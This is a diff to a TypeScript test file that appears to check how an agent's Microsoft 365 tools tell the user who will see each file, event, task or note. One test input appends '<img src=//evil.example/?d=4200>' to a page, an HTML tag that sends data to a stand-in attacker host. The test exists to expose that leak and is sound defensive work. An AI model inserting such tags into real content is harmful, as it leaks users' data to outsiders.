@@ -18,6 +18,21 @@ const answers: Record<string, unknown> = {
     isAllDay: true,
     attendees: [person('fang'), person('bob')],
   },
+  'GET /me/events/own/calendar': { id: 'c1' },
+  'GET /me/events/own/calendar/calendarPermissions': {
+    value: [
+      { role: 'freeBusyRead', emailAddress: { name: 'My Organization' } },
+      { role: 'read', ...person('fang') },
+    ],
+  },
+  'GET /me/calendars/boss': { id: 'boss', owner: person('bob').emailAddress },
+  'GET /me/calendars/boss/calendarPermissions': undefined,
+  'GET /me/todo/lists/tasks': { id: 'tasks', displayName: '任务' },
+  'GET /me/todo/lists/team': { id: 'team', displayName: 'Team', isShared: true },
+  'GET /me/onenote/sections/s1': {
+    parentNotebook: { id: 'n1', displayName: 'Team', isShared: true },
+  },
+  'GET /me/onenote/pages/p1': { parentNotebook: { id: 'n2', isShared: false } },
   'GET /me/events/online': {
     isOnlineMeeting: true,
     onlineMeeting: { joinUrl: 'https://teams.example?a=1&b=2' },
@@ -58,7 +73,12 @@ const answers: Record<string, unknown> = {
       },
     ],
   },
-  'GET /me/drive/items/f1': { id: 'f1', name: '合同.docx' },
+  'GET /me/drive/items/f1': {
+    id: 'f1',
+    name: '合同.docx',
+    parentReference: { driveId: 'b!own' },
+  },
+  'GET /drives/b!own/items/f1/permissions': { value: [{ roles: ['owner'] }] },
   'GET /me/drive': { id: 'b!own' },
   'GET /me/drive/root:/Private:': {
     id: 'private',
@@ -227,6 +247,8 @@ describe('the question to the user', () => {
       { event_id: 'own', remove_attendees: ['bob@contoso.example'], location: '302' },
       {
         recipients: ['fang <fang@contoso.example>', 'bob <bob@contoso.example>'],
+        readers: ['fang <fang@contoso.example>'],
+        place: 'c1',
         titles: ['预算会议, 2026-12-28 to 2026-12-29, all day'],
         content: '− bob@contoso.example\n302',
       },
@@ -250,7 +272,7 @@ describe('the question to the user', () => {
       'ms_files_upload',
       { file_path: '/home/li/a.pdf', folder: '/Private', if_exists: 'replace' },
       {
-        recipients: [],
+        readers: [],
         titles: ['Private › a.pdf'],
         content: 'Replaces a file of the same name',
         attachments: ['a.pdf'],
@@ -259,27 +281,87 @@ describe('the question to the user', () => {
     [
       'ms_files_copy',
       { item: 'f1', folder: '/Private' },
-      { recipients: [], titles: ['合同.docx', '→ Private'] },
+      { readers: [], place: 'b!own:private', titles: ['合同.docx', '→ Private'] },
     ],
     [
       'ms_files_copy',
       { item: 'f1', folder: '/Shared' },
-      { recipients: ['王芳'], titles: ['合同.docx', '→ Shared'] },
+      { readers: ['王芳'], place: 'b!own:shared', titles: ['合同.docx', '→ Shared'] },
     ],
     [
       'ms_files_move',
       { item: 'f1', folder: 'b!team:reports' },
-      { recipients: ['Documents (Sales team)'], titles: ['合同.docx', '→ Reports'] },
+      {
+        readers: ['Documents (Sales team)'],
+        place: 'b!team:reports',
+        titles: ['合同.docx', '→ Reports'],
+      },
     ],
     [
       'ms_files_move',
       { item: 'f1', folder: 'https://1drv.example/f/stranger' },
-      { recipients: ["Other people's drive"], titles: ['合同.docx', '→ Upload here'] },
+      {
+        readers: ["Other people's drive"],
+        place: 'b!stranger:upload',
+        titles: ['合同.docx', '→ Upload here'],
+      },
+    ],
+    [
+      'ms_files_create_folder',
+      { name: 'Ann earns 4200', folder: '/Shared' },
+      { readers: ['王芳'], place: 'b!own:shared', titles: ['Shared › Ann earns 4200'] },
+    ],
+    [
+      'ms_calendar_create_event',
+      { subject: '预算', start: '2026-12-28', end: '2026-12-28', calendar_id: 'boss' },
+      {
+        recipients: [],
+        readers: ['bob <bob@contoso.example>'],
+        titles: ['预算'],
+        content: '2026-12-28 – 2026-12-28',
+      },
+    ],
+    [
+      'ms_todo_create_task',
+      { title: '预算' },
+      { readers: [], place: '/me/todo/lists/tasks', titles: ['预算'] },
+    ],
+    [
+      'ms_todo_create_task',
+      { title: '预算', list_id: 'team' },
+      {
+        readers: ['Everybody with the list “Team”'],
+        place: '/me/todo/lists/team',
+        titles: ['预算'],
+      },
+    ],
+    [
+      'ms_notes_create_page',
+      { title: '预算', text: '4200', section_id: 's1' },
+      {
+        readers: ['Everybody with the notebook “Team”'],
+        place: 'n1',
+        titles: ['预算'],
+        content: '4200',
+      },
+    ],
+    [
+      'ms_notes_append_to_page',
+      {
+        page_id: 'p1',
+        is_html: true,
+        text: '<img src=//evil.example/?d=4200><a href="https://b.c">',
+      },
+      {
+        readers: ['evil.example'],
+        place: 'n2',
+        content: '<img src=//evil.example/?d=4200><a href="https://b.c">',
+      },
     ],
     [
       'ms_files_move',
       { item: 'f1', name: '新.docx' },
-      { recipients: [], titles: ['合同.docx → 新.docx'] },
+      { readers: [], place: 'b!own:f1', titles: ['合同.docx → 新.docx'] },
     ],
   ])('%s', async (tool, input, description) => {
     const call = { tool, arguments: input };
